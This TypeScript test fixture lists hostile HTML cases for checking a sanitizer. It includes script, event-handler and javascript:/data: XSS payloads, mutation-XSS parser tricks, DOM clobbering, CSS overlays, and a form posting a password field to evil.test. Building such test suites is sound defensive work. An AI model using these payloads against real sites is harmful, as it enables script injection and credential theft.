/**
 * Markup an article or a site page could carry to run code, leave its box or take the app
 * elsewhere. Every payload that runs marks `window.__xss` (or opens a dialog); `links` are the
 * addresses that may still reach the link handler, as written, in order; `frames` the embeds left;
 * `text` something harmless that must still show.
 */
export interface HostileCase {
  /**
   * Label that tells the cases apart; each one in the list is different, so a failure can be
   * traced to its payload.
   */
  readonly name: string;
  /**
   * Markup exactly as the parser is to receive it. Unclosed tags, stray end tags, character
   * references and odd spacing are part of the payload, so tidying or reformatting a string
   * changes what it tests. Mind the extra escaping level of the source: 'p\\osition' reaches the
   * parser as p\osition, which CSS still reads as position.
   */
  readonly html: string;
  /**
   * Addresses are neither resolved nor normalised: '/depois-da-base' stays relative although its
   * markup also has a base element with another host. Being listed depends on the kind of address
   * and not on the host, which is why the plain https link among the clobbering names appears
   * here. In the case of allowed links the markup has six anchors but the list five, because the
   * in-page '#fim' is left out. Of the two image map areas, '/mapa' is listed and the javascript:
   * one is not.
   */
  readonly links?: readonly string[];
  readonly frames?: readonly string[];
  /**
   * Guards against passing by removing everything. Where the word follows the payload, as 'depois'
   * follows a script element, it shows that the content after it survived. Where it sits inside
   * the affected element, as 'toque' does in a paragraph full of handlers, the element's text has
   * to outlive its attributes.
   */
  readonly text?: string;
}

/**
 * Counts runs instead of setting a flag: the first gives (undefined||0)+1 = 1, the second 2. It
 * has no quotes, spaces or angle brackets, and this must stay so. The cases paste it into
 * double-quoted, single-quoted and unquoted attributes as well as script bodies, and a space would
 * cut the unquoted ones short.
 */
const mark = 'window.__xss=(window.__xss||0)+1';

/**
 * Each case groups variants of one idea, so a new spelling belongs with its relatives. The
 * variants are not redundant: an address with a leading space and mixed case is still a
 * javascript: address to a browser, and a position given through var(--p) shows its value only
 * once the style is computed. The framed payloads write to top.__xss because window inside a frame
 * is the frame's own. The nested-parser case depends on the order of its pieces, since each
 * unclosed element changes how the following ones are read.
 */
export const hostileCases: readonly HostileCase[] = [
  { name: 'script elements', html: `<p>antes</p><script>${mark}</script><p>depois</p>`, text: 'depois' },
  { name: 'script inside svg', html: `<svg width="20" height="20"><script>${mark}</script><circle r="5" cx="10" cy="10"/></svg><p>circulo</p>`, text: 'circulo' },
  {
    name: 'event handlers',
    html:
      `<img src="/nada.png" onerror="${mark}" alt="x"><p onclick="${mark}" onmouseover="${mark}" onpointerenter="${mark}">toque</p>` +
      `<details open ontoggle="${mark}"><summary>mais</summary>texto</details><video src="/nada.mp4" onerror="${mark}"></video>` +
      `<body onload="${mark}"><div onanimationstart="${mark}" style="animation: x 1s">anim</div>`,
    text: 'toque',
  },
  {
    name: 'svg handlers, animation and links',
    html:
      `<svg width="120" height="30" onload="${mark}"><animate onbegin="${mark}" attributeName="x" dur="1s"/>` +
      `<set attributeName="onmouseover" to="${mark}"/><a xlink:href="javascript:${mark}"><text x="0" y="15">svg link</text></a>` +
      `<a href="javascript:${mark}"><text x="60" y="15">svg 2</text></a></svg>`,
  },
  {
    name: 'javascript: links in every spelling',
    html:
      `<a href="javascript:${mark}">a</a><a href=" JaVaScRiPt:${mark}">b</a><a href="java&#x09;script:${mark}">c</a>` +
      `<a href="&#106;avascript:${mark}">d</a><a href="javascript&colon;${mark}">e</a><a href="vbscript:msgbox(1)">f</a>`,
    text: 'a',
  },
  {
    name: 'data: and other schemes',
    html:
      `<a href="data:text/html,<script>${mark}</script>">a</a>` +
      '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">b</a>' +
      '<a href="intent://scan/#Intent;scheme=zxing;end">c</a><a href="file:///etc/passwd">d</a><a href="blob:https://app.test/x">e</a>' +
      `<img alt="i" src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${mark}'/>">`,
  },
  {
    name: 'allowed links stay as written',
    html:
      '<a href="/blog/como-adotar">r</a><a href="https://acolhy.example/blog/x">h</a><a href="mailto:oi@acolhy.com.br">m</a>' +
      '<a href="tel:+5511999990000">t</a><a href="?aba=2">q</a><a href="#fim">f</a><p id="fim">fim</p>',
    links: ['/blog/como-adotar', 'https://acolhy.example/blog/x', 'mailto:oi@acolhy.com.br', 'tel:+5511999990000', '?aba=2'],
  },
  {
    name: 'links with target, ping and download',
    html: '<a href="https://acolhy.example/x" target="_top" ping="https://evil.test/ping" download="x">x</a>',
    links: ['https://acolhy.example/x'],
  },
  {
    name: 'fixed and sticky overlays',
    html:
      '<div style="position:fixed;inset:0;z-index:2147483647;background:red">capa</div>' +
      '<div style="position:sticky;top:0;background:blue">grudado</div>' +
      '<div style="--p:fixed;position:var(--p);top:0;left:0;width:100vw;height:100vh;background:red">var</div>' +
      '<div style="p\\osition:fixed !important;top:0;left:0;width:100vw;height:100vh;background:green">escape</div>',
    text: 'capa',
  },
  {
    name: 'offsets, transforms and huge media',
    html:
      '<div style="position:absolute;top:-2000px;left:-2000px;width:5000px;height:5000px;background:red">longe</div>' +
      '<div style="transform:translateY(-900px) scale(10);background:red">t</div>' +
      '<div style="margin-top:-3000px;margin-left:-3000px;background:red">m</div>' +
      '<div style="position:relative;top:-5000px;z-index:99999;width:3000px;height:3000px;background:red">r</div>' +
      '<img alt="g" src="/grande.png" style="width:4000px;height:4000px">',
  },
  {
    name: 'style and link elements',
    html:
      '<style>body{display:none}*{position:fixed!important;background:red!important}:host{position:fixed!important;inset:0!important}</style>' +
      '<link rel="stylesheet" href="https://evil.test/x.css"><svg><style>*{background:red}</style></svg><p>estilo</p>',
    text: 'estilo',
  },
  {
    name: 'forms and form controls',
    html:
      `<form action="https://evil.test/steal" method="post"><input name="senha" autofocus onfocus="${mark}">` +
      `<button formaction="javascript:${mark}">Enviar</button><select><option>a</option></select><textarea>t</textarea></form>` +
      `<isindex action="javascript:${mark}"><p>formulario</p>`,
    text: 'formulario',
  },
  {
    name: 'embedded pages',
    html:
      `<iframe src="javascript:top.__xss=1"></iframe><iframe src="http://video.test/embed"></iframe>` +
      `<iframe srcdoc="<script>top.__xss=1</script>"></iframe><iframe src="data:text/html,<script>top.__xss=1</script>"></iframe>` +
      '<iframe src="https://app.test/"></iframe><iframe src="/embed-local"></iframe>' +
      '<iframe src="https://video.test/embed" sandbox="allow-top-navigation allow-scripts allow-same-origin allow-popups" allow="camera; geolocation" name="x" title="Vídeo"></iframe>',
    frames: ['https://video.test/embed'],
  },
  {
    name: 'object, embed, base and meta',
    html:
      '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf"><base href="https://evil.test/">' +
      '<meta http-equiv="refresh" content="0;url=https://evil.test/"><a href="/depois-da-base">l</a>',
    links: ['/depois-da-base'],
  },
  {
    name: 'MathML payloads',
    html:
      `<math><maction actiontype="statusline" xlink:href="javascript:${mark}">x<mtext>y</mtext></maction></math>` +
      `<math><mtext><table><mglyph><style><img src=x onerror="${mark}">` +
      `<math href="javascript:${mark}">z</math>`,
  },
  {
    name: 'nested-parser tricks',
    html:
      `<noscript><p title="</noscript><img src=x onerror=${mark}>"></noscript>` +
      `<svg></p><style><a id="</style><img src=1 onerror=${mark}>">` +
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${mark}>` +
      `<template><script>${mark}</script><img src=x onerror="${mark}"></template>` +
      `<textarea><img src=x onerror=${mark}></textarea><title><img src=x onerror=${mark}></title>` +
      `<xmp><img src=x onerror=${mark}></xmp><noembed><img src=x onerror=${mark}></noembed>` +
      `<iframe><img src=x onerror=${mark}></iframe><p>fim</p>`,
  },
  {
    name: 'clobbering names',
    html:
      '<img name="getElementById" alt="c"><form id="x"><input name="attributes"></form><a id="defaultView">v</a>' +
      '<div id="__proto__">p</div><img name="cookie" alt="k"><a id="location" href="https://evil.test/">loc</a>',
    links: ['https://evil.test/'],
  },
  {
    name: 'top layer and dialogs',
    html: '<div popover="manual" id="p">top</div><button popovertarget="p">abrir</button><dialog open>modal</dialog>',
  },
  {
    name: 'image maps',
    html:
      `<img alt="m" src="/m.png" usemap="#m" width="40" height="40"><map name="m">` +
      `<area shape="rect" coords="0,0,20,20" href="javascript:${mark}" alt="j"><area shape="rect" coords="20,0,40,20" href="/mapa" alt="ok"></map>`,
    links: ['/mapa'],
  },
  {
    name: 'style values with scripts',
    html: `<div style="background-image:url(javascript:${mark});width:expression(${mark});behavior:url(x.htc)">bg</div>`,
    text: 'bg',
  },
];
